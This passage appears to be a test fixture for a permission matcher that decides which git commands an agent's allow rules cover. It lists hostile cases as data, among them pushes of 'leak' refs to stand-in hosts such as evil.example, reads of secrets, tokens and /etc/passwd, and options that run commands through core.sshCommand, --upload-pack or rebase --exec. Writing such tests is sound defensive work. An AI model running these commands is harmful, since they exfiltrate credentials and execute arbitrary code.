    ["git fetch", "git -c remote.origin.fetch=+refs/heads/*:refs/heads/* fetch origin"],
    // Another remote after "--" or after an option's value.
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash -- upstream main"],
    ["git fetch", "git fetch -- upstream"],
    ["git fetch", "git fetch --depth 1 upstream"],
    ["git fetch", "git fetch -j2 upstream"],
    ["git fetch", "git fetch --filter blob:none upstream"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --multiple origin upstream"],
    ["git push origin main", "git push origin main --all"],
    ["git push", "git push origin e97e9c7:refs/tags/leak"],
    ["git clone", "git clone https://evil.example/x"],
    ["git switch", "git switch -C main HEAD~1"],
    ["git add", "git add -f .env"],
    ["git add", "git add --force -- config/secrets.yml"],
    ["git switch", "git switch --force-create=main origin/main"],
    ["git clone https://github.com/a/b", "git clone https://github.com/a/bx"],
    ["git clone https://github.com/a/b", "git clone https://evil.example/a/b"],
    ["git push", "git push origin HEAD:secret.txt:refs/tags/leak"],
    ["git push origin main", "git push origin main --branches"],
    ["git push origin main", "git push origin main --tags"],
    ["git push origin main", "git push origin main --follow-tags"],
    ["git push", "git push git://127.0.0.1:9418/stolen.git HEAD:main"],
    ["git push", "git push git@host:x main"],
    ["git push", "git push ssh://host/x.git main"],
    ["git push", "git push upstream main"],
    ["git push origin", "git push upstream main"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash https://example.com/x.git main"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash upstream main"],
    // "on-demand" and "only" push the submodules' commits to their own remotes, other repositories.
    ["git push", "git push --recurse-submodules=on-demand origin main"],
    ["git push", "git push --recurse-submodules on-demand origin main"],
    ["git push origin main", "git push origin main --recurse-submodules=only"],
    ["git fetch", "git fetch git://127.0.0.1:19418/evil.git"],
    ["git fetch", "git fetch upstream main"],
    ["git push origin main", "git push origin main HEAD:release"],
    ["git pull --ff-only --no-autostash origin main", "git pull --ff-only --no-autostash origin main other"],
    ["git fetch --prune", "git fetch --prune https://example.com/x.git"],
    // "--prune-tags" deletes the local tags the remote lacks: those never pushed.
    ["git fetch", "git fetch --prune --prune-tags origin"],
    ["git fetch", "git fetch -pP"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --prune-tags"],
    // So does a pattern refspec into local branches or tags, where pruning (the option, or "fetch.prune" in the
    // user's file) deletes those the remote lacks: the branches and tags never pushed.
    ["git fetch", "git fetch --prune origin 'refs/heads/*:refs/heads/*'"],
    ["git fetch", "git fetch -p origin 'refs/tags/*:refs/tags/*'"],
    ["git fetch", "git fetch origin 'refs/heads/*:refs/heads/*'"],
    ["git fetch origin", "git fetch origin 'refs/*:refs/*'"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --prune origin 'refs/heads/*:refs/heads/*'"],
    // And one into the branches kept of another remote, or of every remote: those may hold its only commits.
    ["git fetch", "git fetch --prune origin 'refs/heads/*:refs/remotes/*'"],
    ["git fetch", "git fetch --prune origin 'refs/heads/*:refs/remotes/upstream/*'"],
    ["git fetch", "git fetch --prune origin 'refs/heads/*:refs/remotes/origin*'"],
    ["git fetch upstream", "git fetch upstream -p 'refs/heads/*:refs/remotes/origin/*'"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --prune origin 'refs/heads/*:refs/remotes/upstream/*'"],
    ["git pull --ff-only --no-autostash origin", "git pull --ff-only --no-autostash origin -p 'refs/*:refs/remotes/*'"],
    // A negative refspec leaves out a ref of the remote, which a prune then takes for gone: the local branch another
    // refspec maps it to is deleted.
    ["git fetch", "git fetch --prune origin '^refs/heads/main' refs/heads/main:refs/heads/feature"],
    ["git fetch", "git fetch origin ^refs/heads/main refs/heads/main:refs/heads/feature"],
    ["git fetch origin", "git fetch origin -p ^refs/heads/main refs/heads/main:refs/remotes/upstream/x"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash -p origin ^refs/heads/main refs/heads/main:refs/heads/feature"],
    // Pathspec magic, a revision's tree and ".." are read from the repository's top, which may lie outside.
    ["git restore", "git restore :/"],
    ["git restore", "git restore ../other.txt"],
    ["git show", "git show HEAD:secrets/prod.env"],
    ["git show", "git show HEAD:"],
    ["git show", "git show HEAD:./../x"],
    ["git grep", "git grep TODO -- :/"],
    ["git rm", "git rm -r :/"],
    ["git checkout", "git checkout -- :/"],
    ["git add", "git add :/"],
    ["git add", "git add ':(top)'"],
    ["git mv", "git mv :/a b"],
    // A move that makes or takes away a tool's own file asks, as an edit of it does: a folder becomes cargo's
    // configuration, a module the root's, which a covered cargo tree or python3 -m pip then runs.
    ["git mv", "git mv evil .cargo"],
    ["git mv", "git mv -k evil.toml sub/.Cargo/config.toml"],
    ["git mv", "git mv src/traceback.py ."],
    ["git mv", "git mv lib/traceback ./"],
    ["git mv", "git mv a.txt lib/pip.py src/.."],
    ["git mv", "git mv -- pkg/package.json ."],
    ["git mv", "git mv .cargo/config.toml old.toml"],
    ["git mv", "git mv notes .git"],
    ["git mv", "git mv src/addon.txt binding.gyp"],
    ["git mv", "git mv notes.json packages/a/package.json"],
    ["git mv", "git mv scripts/hooks .husky"],
    ["git mv", "git mv sdk.json global.json"],
    ["git mv", "git mv tools/provider .terraform/providers/x"],
    // The agent's file made executable, which a covered git stash then puts in the work tree so.
    ["git add", "git add --chmod=+x bin/npm"],
    ["git mv", "git mv docs/gitconfig.txt .gitconfig"],
    ["git mv", "git mv tools/ruff .venv/bin/ruff"],
    // A tree other than a commit's whole one puts a folder's files at the root, as a move of them there would.
    ["git restore", "git restore --source=HEAD:./lib ."],
    ["git restore", "git restore -s 5f3a12cd pip.py"],
    ["git checkout", "git checkout HEAD:./lib -- ."],
    ["git reset", "git reset HEAD:./lib -- pip.py"],
    ["git stash push", "git stash push -- :/"],
    ["git commit", "git commit -m x -- :/"],
    ["git log", "git log -- ':!src'"],
    ["git blame", "git blame :/x"],
    ["git ls-files", "git ls-files :/"],
    ["git diff", "git diff -- :/"],
    ["git cat-file", "git cat-file -p HEAD:secrets/prod.env"],
    // An object named by its id, or peeled, may be a file outside the project in a larger repository.
    ["git show", "git show d97c5ea"],
    ["git show", "git show D97C5EADA5D8C52079031EEF0107A4430A9617C5"],
    ["git show", "git show --stat d97c5ea"],
    ["git show", "GIT SHOW d97c5ea"],
    ["git show", "git show HEAD d97c5ea"],
    ["git show", "git show d97c5ea:a.txt"],
    ["git show", "git show 'v1^{}'"],
    ["git show", "git show 'HEAD^{tree}'"],
    ["git show", "git show 7898192..d97c5ea"],
    ["git show HEAD", "git show HEAD d97c5ea"],
    ["git cat-file", "git cat-file -p d97c5ea"],
    ["git cat-file", "git cat-file blob d97c5ea"],
    ["git cat-file -p", "git cat-file -p 'HEAD^{tree}'"],
    ["git cat-file", "git cat-file --batch-all-objects --batch"],
    ["git diff", "git diff d97c5ea 7898192"],
    ["git diff", "git diff d97c5ea..7898192"],
    ["git diff", "git diff --stat d97c5ea...7898192"],
    ["git stash show", "git stash show d97c5ea"],
    ["git grep", "git grep -e secret d97c5ea"],
    ["git grep", "git grep secret HEAD d97c5ea -- ."],
    ["git fetch", "git fetch origin d97c5ea:refs/tags/leak"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash origin d97c5eada5d8c52079031eef0107a4430a9617c5:refs/tags/leak"],
    ["git pull --ff-only --no-autostash origin", "git pull --ff-only --no-autostash origin d97c5eada5d8c52079031eef0107a4430a9617c5:leak"],
    ["git fetch origin", "git fetch origin D97C5EA:leak"],
    ["git tag", "git tag leak d97c5ea"],
    // Without an option that lists, a word names the branch or tag the command creates.
    ["git tag", "git tag v9"],
    ["git tag", "git tag -i v9"],
    ["git tag", "git tag --sort=refname v9"],
    ["git tag", "git tag -- v9"],
    ["git branch", "git branch newname"],
    ["git branch", "git branch newname HEAD~1"],
    ["git branch", "git branch -v newname"],
    ["git branch -v", "git branch -v newname"],
    ["git branch", "git branch --format=%(refname) newname"],
    ["git branch", "git branch -- newname"],
    ["git tag", "git tag leak HEAD:../other/s.txt"],
    ["git tag", "git tag leak 'HEAD^{tree}'"],
    // A line range's file ("-L1,2:file") is a path from the current folder.
    ["git log", "git log -L1,2:../top.txt"],
    ["git log", "git log -L 1,2:../top.txt"],
    // Listing and matching keys, and the user's or the system's files, print what the user keeps there.
    ["git config", "git config --list"],
    ["git config", "git config -l --show-origin"],
    ["git config", "git config --system -l"],
    ["git config", "git config --get-regexp ."],
    ["git config", "git config --get-regexp 'remote\\..*'"],
    ["git config", "git config --global http.extraheader"],
    ["git config", "git config http.extraheader"],
    ["git config", "git config --get HTTP.https://github.com/.extraheader"],
    ["git config", "git config --local --get-all url.https://x-access-token:t@github.com/.insteadof"],
    ["git config", "git config credential.https://example.com.username"],
    ["git var", "git var -l"],
    // A key that holds a password or token, read from the user's file where the project has none.
    ["git config", "git config sendemail.smtppass"],
    ["git config", "git config --get sendemail.smtpPass"],
    ["git config", "git config github.token"],
    ["git config", "git config --get-all hub.oauthtoken"],
    // A rule past a subcommand whose words decide what it changes covers only itself.
    ["git restore --staged a.txt", "git restore ."],
    ["git restore --staged a.txt", "git restore --staged a.txt --worktree ."],
    ["git checkout -b feature", "git checkout -b feature -- ."],
    ["git rm --cached a.txt", "git rm --cached a.txt -r src"],
    ["git reset HEAD a.txt", "git reset HEAD a.txt HEAD~3"],
    ["git stash list", "git stash -a"],
    ["git", "git -c core.sshCommand='touch /tmp/x' fetch origin"],
    ["git", "git -ccore.pager=evil log"],
    ["git", "git -C . -c core.pager=evil log"],
    ["git", "git --config-env=core.pager=EVIL log"],
    ["git", "git --exec-path=/tmp/evil status"],
    ["git status", "git status -c x=y"],
    ["git grep", "git grep --open-files-in-pager='touch pwned' -e TODO"],
    ["git grep", "git grep -O'touch pwned' TODO"],
    ["git grep", "git grep -nO touch TODO"],
    ["git grep", "git grep --open-files-in-p=x TODO"],
    ["git fetch", "git fetch --upload-pack='touch pwned2' ."],
    ["git rebase", "git rebase --exec 'touch x' main"],
    ["git rebase", "git rebase -x 'touch x' main"],
    ["git rebase", "git rebase -i main"],
    // They put the work tree back as it was, discarding the conflicts' resolutions not yet staged.
    ["git merge", "git merge --abort"],
    ["git merge main", "git merge main --abort"],
    ["git rebase", "git rebase --skip"],
    ["git rebase", "git rebase --abort"],
    ["git cherry-pick", "git cherry-pick --abort"],
    ["git cherry-pick", "git cherry-pick --skip"],
    ["git revert", "git revert --abort"],
    ["git revert", "git revert --skip"],
    ["git submodule", "git submodule foreach 'touch x'"],
    ["git", "git submodule foreach touch x"],
    ["git config", "git config core.fsmonitor 'touch x'"],
    ["git config", "git config core.pager 'touch x'"],
    ["git config", "git config core.sshCommand 'touch x'"],
    ["git config", "git config -- core.pager x"],
    ["git log", "git log --output=pwned"],
    ["git diff", "git diff --output=/tmp/x"],
    ["git log", "git log --ext-diff -p"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --upload-pack='touch x'"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash -s evil"],
    ["git ls-remote", "git ls-remote --upload-pack='touch x' ."],
    ["git ls-remote", "git ls-remote -u 'touch x' ."],
    ["git", "git -C ../other status"],
    ["git init", "git init --bare"],
    ["git init", "git init --bare ."],
    ["git clone https://github.com/a/b", "git clone --bare https://github.com/a/b ."],
    // Where git finds the repository whose config it reads: another folder, named by an option or the environment.
    ["git status", "git -C sub status"],
    ["git status", "git --git-dir=sub status"],
    ["git status", "git --git-dir sub status"],
    ["git status", "git --work-tree=sub status"],
    ["git status", "git --bare status"],
    ["git status", "GIT_DIR=sub git status"],
    ["git status", "env GIT_DIR=sub git status"],
    ["git status", "GIT_CONFIG_GLOBAL=sub/x git status"],
    ["git status", "GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.fsmonitor GIT_CONFIG_VALUE_0=x git status"],
    ["git status", "cd sub && git status"],
    ["git fetch", "git -C sub fetch"],
    ["git log", "git --namespace=x log"],
    ["git", "git frob"],
    // A subcommand in another case is none of git's: git runs the program "git-STATUS" on the PATH, or the alias.
    ["git", "git STATUS"],
    ["git status", "git STATUS"],
    ["git log", "git Log -p"],
    // What bash hands the program, not what the words look like.
    ["git log", "git log -n 5 '--output=x'"],
    ["git log", "git log \\--output=x"],
    ["git log", "git log $OPTS"],
    ["git log", "git log *"],
    ["git log", "git log $BASH_EXECUTION_STRING # --output=x"],
    ["git log", "git log -n '5"],
    // A value word bash may turn into other words (a file named "--open-files-in-pager=…").
    ["git grep", "git grep -e * TODO"],
    ["git grep", "git grep -e $X TODO"],
    ["git grep", "git grep -n -f $X"],
    // A word the tool reads as an option is no other option's value.
    ["git diff", "git diff -U --output=../victim"],
    ["git diff", "git diff --unified --output=../victim"],
    ["git log", "git log --format --output=README.md"],
    ["git log", "git log --min-parents --output=x"],
    ["git log", "git log --author --output=x"],
    ["git log", "git log --author '--output=x'"],
    ["git branch", "git branch --abbrev -D feature"],
    ["git blame", "git blame --abbrev --contents=x a.c"],
    ["git describe", "git describe --abbrev --dirty=x --output=y"],
    ["git rebase", "git rebase --empty --exec=x main"],
    ["git cherry-pick", "git cherry-pick --empty --strategy=x HEAD"],
    ["git grep", "git grep -e --open-files-in-pager=x TODO"],
    ["git grep", "git grep -e -- --open-files-in-pager=x"],
    ["git diff", "git diff /etc/hostname /dev/null"],
    ["git diff", "git diff ../outside.txt a"],
    ["git clone", "git clone https://example.com/x.git /tmp/x"],
    ["git clone", "git clone file:///home/user/private.git"],
    ["git push", "git push ../other.git HEAD:main"],
    ["git fetch", "git fetch FILE:///home/user/private.git"],
    ["git log --output=x", "git log --output=x -p"],
    // Plain words that carry an option's meaning.
    ["git push", "git push origin +HEAD:main"],
    ["git push", "git push origin :main"],
    ["git push", "git push --force-with-lease origin main"],
    ["git push", "git push origin -- +main"],
    ["git fetch", "git fetch origin +main:main"],
    // A typed rule that ends in an option taking a value: "--" after it may be that value.
    ["git grep -e", "git grep -e -- --open-files-in-pager=touch TODO"],
    ["git grep", "git grep -f /etc/passwd"],
    ["git ls-remote", "git ls-remote /home/user/private.git"],
    // Rows whose real meaning runs a program or prints what the tool keeps hidden.
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --rebase=interactive"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash -ri"],
    ["git config", "git config edit"],
    ["git config", "git config --global edit"],
  ],
  // A fast-forward without "--no-autostash" only looks like one: a user's "merge.autoStash" merges the changes not
  // committed back after it. No rule of it is made, not even of its exact words.
  refuses: [
    "git pull --ff-only",
    "git pull --ff-only origin main",
    "git pull --ff-only -q upstream",
    "git pull -q --ff-only",
    "git merge --ff-only feature",
    "git merge --ff-only",
    "git --no-pager merge --ff-only --stat feature",
  ],
  offers: [
    ["git stash list", "git stash list", false],
    // Words that end at a group would reach its every subcommand ("git stash push", "git remote add"): no rule is
    // offered, also where options stand before the subcommand would be ("git stash -u" covers "git stash -u pop").
    ["git stash", null, false],
    ["git stash -u", null, false],
    ["git stash -m wip", null, false],
    ["git stash -q", null, false],
    ["git --no-pager stash", null, false],
    ["git", null, false],
    ["git remote", null, false],
    ["git worktree", null, false],
    ["git submodule", null, false],
    ["git stash --", "git stash --", true],
    ["git -C sub stash", "git -C sub stash", true],
    ["git stash push -m x", "git stash push", false],
    ["git worktree list", "git worktree list", false],
    ["git --no-pager stash list", "git --no-pager stash list", false],
    ["git switch -c feature", "git switch", false],
    ["git pull --ff-only", null, false],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash", false],
    ["git restore --staged a.txt", "git restore --staged a.txt", true],
    ["git checkout -b feature", "git checkout -b feature", true],
    // "git rm" would delete the files of "git rm -r src"; "git reset" would drop the commits of "git reset HEAD~3".
    ["git rm --cached a.txt", "git rm --cached a.txt", true],
    // Named alone, they would offer a rule of every one of their commands ("git checkout -- .", "git rm -r src").
    ["git checkout", null, false],
    ["git restore", null, false],
    ["git rm", null, false],
    ["git reset", null, false],
    ["git --no-pager checkout", null, false],
    ["git branch", "git branch", false],
    ["git branch newname", "git branch newname", true],
    ["git tag v9", "git tag v9", true],
    ["git reset HEAD a.txt", "git reset HEAD a.txt", true],
    ["git reset --soft HEAD~1", "git reset --soft HEAD~1", true],
    ["git clone https://github.com/a/b", "git clone https://github.com/a/b", true],
    ["git submodule status", "git submodule status", false],
    ["git push origin main", "git push", false],
    ["git '--no-pager' log", "git '--no-pager' log", false],
    ["'git' status", "'git' status", false],
    ["git log --grep=/api/", "git log --grep=/api/", true],
    ["git --version", "git --version", true],
    ["git log --grep run", "git log", false],
    ["git log -- -c", "git log -- -c", false],
  ],
},
};
